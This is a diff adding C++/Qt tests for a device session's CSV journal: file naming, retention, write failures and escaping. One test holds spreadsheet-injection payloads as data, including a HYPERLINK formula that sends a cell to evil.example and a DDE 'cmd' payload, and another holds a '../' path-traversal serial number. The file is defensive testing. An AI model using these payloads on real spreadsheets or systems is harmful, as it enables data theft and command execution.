@@ -1,6 +1,6 @@
 // The journal of a scripted run with clocks the test moves: its bytes line
-// by line, its reading by Python's csv module, the bounds on its files and
-// a file that cannot be written.
+// by line, its reading by Python's csv module, the bounds on its files, the
+// files it must leave alone and the writes that fail.
 
 #include "../protocol/TestFrames.h"
 #include "FakeTestTimers.h"
@@ -8,10 +8,17 @@
 #include "TestEvidence.h"
 
 #include <QDir>
+#include <QJsonArray>
+#include <QJsonDocument>
 #include <QProcess>
 #include <QStandardPaths>
 #include <QTemporaryDir>
 #include <QtTest>
+
+#include <csignal>
+#include <cstring>
+#include <optional>
+#include <sys/resource.h>
 
 using TestFrames::GbkText;
 using TestFrames::Hex;
@@ -20,6 +27,8 @@ namespace {
 
 const std::uint32_t kOwnAddress = 173041;   // 0x02A3F1
 const QDateTime kRunStart(QDate(2026, 12, 16), QTime(4, 15), Qt::OffsetFromUTC, 8 * 3600);
+const QString kFirstFile = QStringLiteral("SN7_journal_20261216-041500.csv");
+const QByteArray kForeignBytes = "not a journal\r\n";
 
 QByteArray U24(std::uint32_t value)
 {
@@ -54,10 +63,83 @@ QByteArray FileBytes(const QString &name)
     return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
 }
 
+bool WriteForeignFile(const QString &name)
+{
+    QFile file(name);
+    return file.open(QIODevice::NewOnly) && file.write(kForeignBytes) == kForeignBytes.size();
+}
+
+QStringList FilesHere(const QStringList &patterns = {})
+{
+    return QDir::current().entryList(patterns, QDir::Files | QDir::System, QDir::Name);
+}
+
+// Journals of one serial number from these days of January 2020.
+QStringList Journals(const QString &serialNo, int firstDay, int lastDay)
+{
+    QStringList names;
+    for (int day = firstDay; day <= lastDay; ++day)
+        names << QStringLiteral("%1_journal_202001%2-000000.csv").arg(serialNo).arg(day, 2, 10, QLatin1Char('0'));
+    return names;
+}
+
+JournalLine EventLine(qint64 ms)
+{
+    JournalLine line;
+    line.local = kRunStart.addMSecs(ms);
+    line.monotonicMs = ms;
+    line.direction = "event";
+    line.outcome = "port open";
+    return line;
+}
+
+// No file grows past `bytes` while this lives, as on a full disk.
+class FileSizeLimit {
+public:
+    explicit FileSizeLimit(rlim_t bytes)
+    {
+        ::getrlimit(RLIMIT_FSIZE, &m_saved);
+        m_previousHandler = std::signal(SIGXFSZ, SIG_IGN);   // a failed write instead of the end
+        rlimit limit = m_saved;
+        limit.rlim_cur = bytes;
+        ::setrlimit(RLIMIT_FSIZE, &limit);
+    }
+    ~FileSizeLimit()
+    {
+        ::setrlimit(RLIMIT_FSIZE, &m_saved);
+        std::signal(SIGXFSZ, m_previousHandler);
+    }
+    FileSizeLimit(const FileSizeLimit &) = delete;
+    FileSizeLimit &operator=(const FileSizeLimit &) = delete;
+
+private:
+    rlimit m_saved{};
+    void (*m_previousHandler)(int) = SIG_DFL;
+};
+
+// The sent lines' cells as Python's csv module reads them.
+QJsonArray SentCells(const QString &fileName)
+{
+    const char *script =
+        "import csv, json, sys\n"
+        "with open(sys.argv[1], newline='', encoding='utf-8') as f:\n"
+        "    rows = [r for r in csv.DictReader(f) if r['direction'] == 'sent']\n"
+        "print(json.dumps([[r['shown'], r['frame_hex']] for r in rows]))\n";
+    QProcess process;
+    process.start(QStandardPaths::findExecutable("python3"), {"-c", script, fileName});
+    if (!process.waitForFinished(10000) || process.exitCode() != 0)
+        return {QString::fromUtf8(process.readAllStandardError())};
+    return QJsonDocument::fromJson(process.readAllStandardOutput()).array();
+}
+
 // A session whose frames go nowhere, watched with clocks that the test sets.
 struct Run {
     Run()
-        : session(timers, [this](const unsigned char *, int) -> std::uint64_t { return nextId++; }),
+        : session(timers,
+                  [this](const unsigned char *bytes, int length) -> std::uint64_t {
+                      written = QByteArray(reinterpret_cast<const char *>(bytes), length);
+                      return nextId++;
+                  }),
           evidence(session, {[this] { return nowMs; }, [this] { return kRunStart.addMSecs(nowMs - 5000); }})
     {
         nowMs = 5000;
@@ -74,6 +156,7 @@ struct Run {
 
     CFakeTestTimers timers;
     std::uint64_t nextId = 1;
+    QByteArray written;   // the latest frame
     qint64 nowMs = 0;
     CTerminalSession session;
     CTestEvidence evidence;
@@ -116,7 +199,17 @@ private slots:
     void csvModuleReadsIt();
     void journalOffStillTimesAndCharts();
     void bigFilesContinueAndOldOnesGo();
+    void eachRunItsOwnFile_data();
+    void eachRunItsOwnFile();
+    void retentionRemovesOnlyOwnJournals_data();
+    void retentionRemovesOnlyOwnJournals();
+    void serialNoThatNamesNoFile_data();
+    void serialNoThatNamesNoFile();
+    void formulaCellsStayText();
     void writeFailureToldOnce();
+    void lastWriteFailureReturned_data();
+    void lastWriteFailureReturned();
+    void unendedJournalWritesButTellsNoOne();
 
 private:
     std::unique_ptr<QTemporaryDir> m_dir;
@@ -234,16 +327,254 @@ void TestJournal::bigFilesContinueAndOldOnesGo()
     }
 }
 
+// A run never writes into a file it did not make: when its name is taken,
+// by another run of the same second or by anything else, it counts on.
+void TestJournal::eachRunItsOwnFile_data()
+{
+    QTest::addColumn<QStringList>("present");   // "name" a file, "name->target" a link
+    QTest::addColumn<int>("runs");               // at once, in the same second
+    QTest::addColumn<qint64>("maxFileBytes");
+    QTest::addColumn<QStringList>("made");
+
+    const qint64 big = 64 * 1024 * 1024;
+    QTest::newRow("two runs in one second")
+        << QStringList() << 2 << big << QStringList({kFirstFile, "SN7_journal_20261216-041500-2.csv"});
+    QTest::newRow("a file has the name")
+        << QStringList({kFirstFile}) << 1 << big << QStringList({"SN7_journal_20261216-041500-2.csv"});
+    QTest::newRow("and the next name too")
+        << QStringList({kFirstFile, "SN7_journal_20261216-041500-2.csv"}) << 1 << big
+        << QStringList({"SN7_journal_20261216-041500-3.csv"});
+    QTest::newRow("a link of the name to nowhere")
+        << QStringList({kFirstFile + "->elsewhere.csv"}) << 1 << big
+        << QStringList({"SN7_journal_20261216-041500-2.csv"});
+    QTest::newRow("a later part has the name")
+        << QStringList({"SN7_journal_20261216-041500_part002.csv"}) << 1 << qint64(600)
+        << QStringList({kFirstFile, "SN7_journal_20261216-041500_part003.csv",
+                        "SN7_journal_20261216-041500_part004.csv", "SN7_journal_20261216-041500_part005.csv"});
+}
+
+void TestJournal::eachRunItsOwnFile()
+{
+    QFETCH(QStringList, present);
+    QFETCH(int, runs);
+    QFETCH(qint64, maxFileBytes);
+    QFETCH(QStringList, made);
+
+    QStringList names;
+    for (const QString &entry : present) {
+        const QStringList link = entry.split("->");
+        QVERIFY(link.size() == 2 ? QFile::link(link[1], link[0]) : WriteForeignFile(entry));
+        names << link[0];
+    }
+    {
+        std::vector<std::unique_ptr<Run>> running;
+        for (int i = 0; i < runs; ++i) {
+            running.push_back(std::make_unique<Run>());
+            running.back()->evidence.Journal().SetLimits(maxFileBytes, 20);
+            PlayScript(*running.back());
+        }
+    }
+    names << made;
+    names.sort();
+    QCOMPARE(FilesHere({"*.csv"}), names);
+    for (const QString &entry : present) {
+        if (!entry.contains("->"))
+            QCOMPARE(FileBytes(entry), kForeignBytes);
+    }
+    for (const QString &name : made) {
+        const QByteArray bytes = FileBytes(name);
+        QVERIFY2(bytes.startsWith(JournalHeader()), qPrintable(name));
+        QVERIFY2(bytes.count("local_time,") == 1, qPrintable(name));
+    }
+}
+
+void TestJournal::retentionRemovesOnlyOwnJournals_data()
+{
+    QTest::addColumn<QString>("serialNo");
+    QTest::addColumn<int>("maxFiles");
+    QTest::addColumn<QStringList>("before");
+    QTest::addColumn<QStringList>("kept");
+
+    const QStringList foreign = {"SN12_journal_2024 annotated copy.csv", "SN12_journal_archive.csv",
+                                 "SN12_journal_20200101-000000.csv.bak", "SN1_journal_20200101-000000.csv",
+                                 "SN12_定位结果.txt"};
+    QTest::newRow("others neither removed nor counted")
+        << "SN12" << 20 << foreign + Journals("SN12", 1, 21) << foreign + Journals("SN12", 3, 21);
+    const QStringList second = {"SN12_journal_20200101-000000.csv", "SN12_journal_20200101-000000_part002.csv",
+                                "SN12_journal_20200101-000000-2.csv", "SN12_journal_20200101-000000-10.csv"};
+    QTest::newRow("runs of one second in their order")
+        << "SN12" << 3 << second << QStringList({second[2], second[3]});
+    QTest::newRow("SN1 is not SN12") << "SN1" << 2 << Journals("SN1", 1, 2) + Journals("SN12", 1, 3)
+                                     << Journals("SN1", 2, 2) + Journals("SN12", 1, 3);
+    QTest::newRow("a serial number means its own characters")
+        << "SN.1" << 1 << Journals("SNX1", 1, 1) + Journals("SN.1", 1, 1) << Journals("SNX1", 1, 1);
+}
+
+void TestJournal::retentionRemovesOnlyOwnJournals()
+{
+    QFETCH(QString, serialNo);
+    QFETCH(int, maxFiles);
+    QFETCH(QStringList, before);
+    QFETCH(QStringList, kept);
+
+    for (const QString &name : before)
+        QVERIFY(WriteForeignFile(name));
+    {
+        Run run;
+        run.session.Inputs().serialNo = COperatorText::FromUnicode(serialNo);
+        run.evidence.Journal().SetLimits(64 * 1024 * 1024, maxFiles);
+        run.Feed(0, CardReport());
+    }
+    kept << serialNo + "_journal_20261216-041500.csv";
+    kept.sort();
+    QCOMPARE(FilesHere(), kept);
+}
+
+// No stand-in character and no other folder: such a run has no journal,
+// and whoever ends it learns why. The operator is told once of a character
+// beyond GBK; of a "/" the result logs tell, as they always have.
+void TestJournal::serialNoThatNamesNoFile_data()
+{
+    QTest::addColumn<QString>("serialNo");
+    QTest::addColumn<QString>("reason");
+    QTest::addColumn<int>("told");
+
+    QTest::newRow("beyond GBK") << QStringLiteral("SN😀") << QStringLiteral("第3个字符“😀”无法以GBK保存") << 1;
+    QTest::newRow("another folder") << QStringLiteral("../SN7") << QStringLiteral("不得含有“/”或“..”") << 0;
+}
+
+void TestJournal::serialNoThatNamesNoFile()
+{
+    QFETCH(QString, serialNo);
+    QFETCH(QString, reason);
+    QFETCH(int, told);
+
+    QStringList failures;
+    CJournal journal([&](const QString &failure) { failures << failure; });
+    const COperatorText serial = COperatorText::FromUnicode(serialNo);
+    for (int ms : {0, 100, 200}) {
+        journal.Add(serial, EventLine(ms));
+        journal.Flush();
+    }
+    const QString ended = journal.EndRun();
+    QCOMPARE(ended, QStringLiteral("收发日志未能写入文件“%1_journal_20261216-041500.csv”：序列号不能用作文件名（%2）")
+                        .arg(serialNo, reason));
+    QCOMPARE(failures, QStringList(told, ended));
+    {
+        Run run;
+        run.session.Inputs().serialNo = serial;
+        PlayScript(run);
+    }
+    QCOMPARE(FilesHere(), QStringList());
+    QVERIFY(!QFile::exists("../SN7_journal_20261216-041500.csv"));
+}
+
+// A message holds whatever its sender wrote; opened in a spreadsheet, the
+// journal must show it, not run it. One run sends them all: Python starts
+// slowly.
+void TestJournal::formulaCellsStayText()
+{
+    if (QStandardPaths::findExecutable("python3").isEmpty())
+        QSKIP("no python3 here");
+    const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A1,\"ok\")");
+    const struct {
+        QString text;
+        QString shown;
+    } cases[] = {
+        {hyperlink, "'" + hyperlink},
+        {QStringLiteral("+1+2"), QStringLiteral("'+1+2")},
+        {QStringLiteral("-3+cmd|' /C calc'!A0"), QStringLiteral("'-3+cmd|' /C calc'!A0")},
+        {QStringLiteral("@SUM(1+1)"), QStringLiteral("'@SUM(1+1)")},
+        {QStringLiteral("\t=1+1"), QStringLiteral("'\t=1+1")},
+        {QStringLiteral("\r\n=1+1"), QStringLiteral("'\r\n=1+1")},
+        {QStringLiteral("a=b-c"), QStringLiteral("a=b-c")},   // inside the text a spreadsheet runs nothing
+    };
+
+    QJsonArray expected;
+    {
+        Run run;
+        run.Feed(0, CardReport());
+        run.session.Inputs().msgType = GbkText(u"汉字");
+        int atMs = 0;
+        for (const auto &cell : cases) {
+            run.At(atMs += 1000);
+            run.session.Inputs().msgText = COperatorText::FromUnicode(cell.text);
+            run.session.SendMessageRequest();
+            QVERIFY(run.written.startsWith("$TXSQ"));
+            expected.append(QJsonArray({cell.shown, QString::fromLatin1(run.written.toHex(' ').toUpper())}));
+            run.written.clear();
+        }
+    }
+    QCOMPARE(SentCells(kFirstFile), expected);
+}
+
+// A file that takes nothing more, as on a full disk.
 void TestJournal::writeFailureToldOnce()
 {
-    QVERIFY(QDir::current().mkdir("SN7_journal_20261216-041500.csv"));
     Run run;
+    std::optional<FileSizeLimit> full;
+    full.emplace(0);
     PlayScript(run);
+    const QString notice = QString::fromUtf8(run.session.Notice().Text());
     const std::uint64_t shownChange = run.session.Notice().Change();
-    QVERIFY(QString::fromUtf8(run.session.Notice().Text()).startsWith(QStringLiteral("收发日志未能写入文件“SN7_journal_")));
     run.Feed(4000, CardReport());
     run.evidence.Journal().Flush();
-    QCOMPARE(run.session.Notice().Change(), shownChange);
+    const std::uint64_t laterChange = run.session.Notice().Change();
+    full.reset();
+    QCOMPARE(notice, QStringLiteral("收发日志未能写入文件“%1”：%2").arg(kFirstFile, QString::fromLocal8Bit(std::strerror(EFBIG))));
+    QCOMPARE(laterChange, shownChange);
+}
+
+// The last batch is written as the run ends: its failure comes back to
+// whoever ends the run, still in time to say so.
+void TestJournal::lastWriteFailureReturned_data()
+{
+    QTest::addColumn<bool>("replaced");
+    QTest::addColumn<int>("error");
+
+    QTest::newRow("the disk takes no more") << false << EFBIG;
+    QTest::newRow("another file in its place") << true << EEXIST;
+}
+
+void TestJournal::lastWriteFailureReturned()
+{
+    QFETCH(bool, replaced);
+    QFETCH(int, error);
+
+    QStringList told;
+    CJournal journal([&](const QString &failure) { told << failure; });
+    journal.Add("SN7", EventLine(0));
+    journal.Flush();
+    const QByteArray written = FileBytes(kFirstFile);
+    if (replaced) {
+        QVERIFY(QFile::rename(kFirstFile, "moved.csv"));
+        QVERIFY(WriteForeignFile(kFirstFile));
+    }
+    journal.Add("SN7", EventLine(100));
+    QString ended;
+    {
+        std::optional<FileSizeLimit> full;
+        if (!replaced)
+            full.emplace(rlim_t(written.size()));
+        ended = journal.EndRun();
+    }
+    QCOMPARE(ended, QStringLiteral("收发日志未能写入文件“%1”：%2").arg(kFirstFile, QString::fromLocal8Bit(std::strerror(error))));
+    QCOMPARE(told.last(), ended);
+    QCOMPARE(FileBytes(replaced ? "moved.csv" : kFirstFile), written);
+    if (replaced)
+        QCOMPARE(FileBytes(kFirstFile), kForeignBytes);
+}
+
+// Its owner may be half destroyed by then: nothing is told, nothing lost.
+void TestJournal::unendedJournalWritesButTellsNoOne()
+{
+    int told = 0;
+    {
+        CJournal journal([&](const QString &) { ++told; });
+        journal.Add("SN7", EventLine(0));
+    }
+    QCOMPARE(told, 0);
+    QCOMPARE(FileBytes(kFirstFile), JournalHeader() + "2026-12-16T04:15:00.000+08:00,0,event,,,,port open,,\r\n");
 }
 
 QTEST_GUILESS_MAIN(TestJournal)
